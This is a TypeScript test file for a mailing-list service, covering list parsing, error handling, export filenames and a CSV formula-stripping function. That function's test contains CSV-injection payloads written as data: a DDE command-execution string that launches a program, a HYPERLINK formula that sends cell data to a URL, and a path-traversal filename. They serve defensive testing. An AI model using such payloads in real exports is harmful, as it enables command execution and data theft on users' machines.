import { expect, test, vi } from 'vitest'

import { AnswerLostError } from '#main/core/api/httpRequest.ts'
import { createTestRequest, gives, refuses } from '#main/core/api/testRequest.ts'
import type { SaveFile } from '#main/core/desktop/startSaving.ts'
import type { FileAnswer } from '#main/core/signedInDownload.ts'
import { createUnsettled } from '#main/core/unsettledCore.ts'
import type { MailingList } from '#shared/email/mailingLists.ts'

import { exportFileName, filenameFromDisposition } from './exportFileName.ts'
import { createMailingListsService } from './mailingListsCore.ts'
import { listSignupNotice } from './mailingListsListeners.ts'
import { withoutFormulas } from './withoutFormulas.ts'

const MARCH_5 = new Date(2026, 2, 5, 12).getTime()

function service(routes: Parameters<typeof createTestRequest>[0], csv: Partial<FileAnswer> = {}) {
  const { request, seen } = createTestRequest(routes)
  const saveFile = vi.fn<SaveFile>(async () => ({ path: '/x.csv' }))
  const warn = vi.fn<() => void>()
  const download = async () => ({ status: 200, headers: {}, bytes: Buffer.from('email\n'), data: null, ...csv })
  const deps = {
    request,
    practiceScope: true,
    download,
    startSaving: () => saveFile,
    today: async () => '2026-03-05',
    warn,
  }
  const unsettled = createUnsettled({ now: () => MARCH_5, newId: () => 'id' })
  const lists = createMailingListsService({ ...deps, unsettled, earliestAt: (time) => time })
  return { lists, seen, saveFile, warn }
}

test('lists and members: junk becomes a sound record, and an unknown status is nobody’s subscription', async () => {
  const { lists } = service({
    'GET /mailing-lists': gives([
      { name: 'No id' },
      { list_id: 'a', name: ' ', confirm_subject: '', notify: 'weekly', counts: { subscribed: -3, pending: 2.7 } },
    ]),
    'GET /mailing-lists/a/members?q=ann&cursor=c': gives({
      members: [
        { member_id: 'm', email: 'a@b.c', channel: 'phone', status: 'bounced' },
        { member_id: 'nobody', status: 'subscribed' },
      ],
    }),
  })
  expect(await lists.list()).toMatchObject({
    lists: [
      {
        name: 'Untitled list',
        confirm_subject: expect.stringContaining('{practice}'),
        notify: 'off',
        counts: { subscribed: 0, pending: 2, unsubscribed: 0 },
      },
    ],
  })
  expect(await lists.members('a', { status: null, q: ' ann ', cursor: 'c' })).toMatchObject({
    members: [{ member_id: 'm', channel: 'email', status: null }],
    next_cursor: null,
  })
})

test('a refused change names the field, and nothing but the given fields is sent', async () => {
  const { lists, seen } = service({
    'POST /mailing-lists': refuses(409, 'NAME_TAKEN'),
    'PATCH /mailing-lists/a': gives({ list: { list_id: 'a' }, warnings: [{ code: 'LIST_NAME_CARE_WORD' }, {}] }),
    'DELETE /mailing-lists/a': refuses(409, 'LIST_HAS_MEMBERS'),
  })
  expect(await lists.create({ name: ' News ' })).toMatchObject({ ok: false, field: 'name', code: 'NAME_TAKEN' })
  expect(await lists.update('a', { description: '   ' })).toMatchObject({ ok: true, warnings: ['LIST_NAME_CARE_WORD'] })
  expect(await lists.remove('a')).toMatchObject({ ok: false, error: expect.stringContaining('Type its name') })
  expect(seen.map(({ body }) => body)).toEqual([{ name: 'News' }, { description: null }, undefined])
})

test.each([new AnswerLostError(), gives(null)])(
  'after %o, the lists show whether the change was made, also at the next press',
  async (answer) => {
    const routes: Parameters<typeof service>[0] = {
      'POST /mailing-lists': answer,
      'PATCH /mailing-lists/a': answer,
      'DELETE /mailing-lists/a': new AnswerLostError(),
      'GET /mailing-lists': refuses(502),
    }
    const { lists, seen } = service(routes)
    const news = { name: 'News', description: null }
    const uncertain = { ok: false, code: 'UNKNOWN', error: expect.stringMatching(/^Kivo can’t tell/) }
    expect(await lists.create(news)).toMatchObject(uncertain)
    expect(await lists.update('a', news)).toMatchObject(uncertain)
    expect(await lists.remove('a')).toMatchObject(uncertain)

    routes['GET /mailing-lists'] = gives([{ list_id: 'a', name: 'News', created_at: new Date(MARCH_5).toISOString() }])
    expect(await lists.create(news)).toMatchObject({ ok: true, list: { list_id: 'a' } })
    expect(await lists.update('a', news)).toMatchObject({ ok: true })
    expect(await lists.remove('a')).toMatchObject(uncertain)
    routes['GET /mailing-lists'] = gives([])
    expect(await lists.remove('a')).toMatchObject({ ok: true })
    expect(seen.filter(({ path }) => path === 'POST /mailing-lists')).toHaveLength(1)
  },
)

test('newsletters are off where the service says so, and unknown during an outage', async () => {
  const stateOf = (answer: ReturnType<typeof gives>) => service({ 'GET /newsletters': answer }).lists.newsletterState()
  expect([
    await stateOf(gives({ newsletters: [] })),
    await stateOf(gives({ available: false })),
    await stateOf(refuses(403)),
    await stateOf(refuses(404)),
  ]).toEqual([{ enabled: true }, { enabled: false }, { enabled: false }, { enabled: false }])
  await expect(stateOf(refuses(502))).rejects.toThrow('Try again')
})

test('an export is written under a name that says what it holds, and never when refused', async () => {
  const { lists, saveFile } = service({
    'GET /mailing-lists': gives([{ list_id: 'a', name: 'Monthly newsletter' }]),
  })
  expect(await lists.exportCsv('a')).toEqual({ ok: true, saved: true })
  expect(saveFile.mock.lastCall?.[0].name).toBe('Monthly-newsletter-subscribers-personal-data-2026-03-05.csv')

  const gone = service({}, { status: 404, data: { error: { code: 'LIST_NOT_FOUND' } } })
  expect(await gone.lists.exportCsv('a')).toMatchObject({ ok: false, error: 'This list was deleted.' })
  expect(gone.saveFile).not.toHaveBeenCalled()

  saveFile.mockResolvedValueOnce({ error: 'ENOSPC' })
  await expect(lists.exportCsv('a')).rejects.toThrow('ENOSPC')
})

test.each([
  ['attachment; filename="Monthly news.csv"', 'Monthly-news-personal-data.csv'],
  ["attachment; filename=x.csv; filename*=UTF-8''Caf%C3%A9%20list.csv", 'Café-list-personal-data.csv'],
  ['attachment; filename="a/b/..hidden.csv"', 'hidden-personal-data.csv'],
  ['attachment; filename=news-Personal-Data.csv', 'news-Personal-Data.csv'],
  ["attachment; filename*=''%E0%A4%A; filename=plain.csv", 'plain-personal-data.csv'],
  [null, 'list-subscribers-personal-data-2026-03-05.csv'],
])('the suggested name %s gives %s', (header, name) => {
  expect(exportFileName(filenameFromDisposition(header), '!!', '2026-03-05')).toBe(name)
})

test('a name that a spreadsheet would run is exported as text, and nothing else changes', () => {
  const rows = [
    ['name,phone,note', 'name,phone,note'],
    ['=HYPERLINK("x"),+15035550111,-1', '\'=HYPERLINK("x"),+15035550111,-1'],
    [
      '"=HYPERLINK(""https://x/?""&B2,""News"")",+1 (503) 555-0111,',
      '"\'=HYPERLINK(""https://x/?""&B2,""News"")",+1 (503) 555-0111,',
    ],
    ['"Zoë ""=1"", Anne-Marie",a=b@c.d,@SUM(A1)', '"Zoë ""=1"", Anne-Marie",a=b@c.d,\'@SUM(A1)'],
    ['-2+3+cmd|\' /C calc\'!A0,,"line\n=1"', "'-2+3+cmd|' /C calc'!A0,,\"line\n=1\""],
  ]
  const [given, expected] = [0, 1].map((side) => `\uFEFF${rows.map((row) => row[side]).join('\r\n')}`)
  expect(withoutFormulas(Buffer.from(given ?? '')).toString()).toBe(expected)
})

test('a sign-up is told of only if both the frame and the list ask for each one', () => {
  const list = (notify: MailingList['notify']) => [{ list_id: 'a b', name: 'News', notify } as MailingList]
  const frame = { notify: 'each', list_id: 'a b', envelope_id: 'e' }
  expect(listSignupNotice(frame, list('each'))).toMatchObject({
    body: 'New subscriber · News',
    routeTo: '/forms/lists/a%20b',
    key: 'e',
  })
  expect([
    listSignupNotice(frame, list('daily')),
    listSignupNotice({ ...frame, notify: 'daily' }, list('each')),
  ]).toEqual([null, null])
})
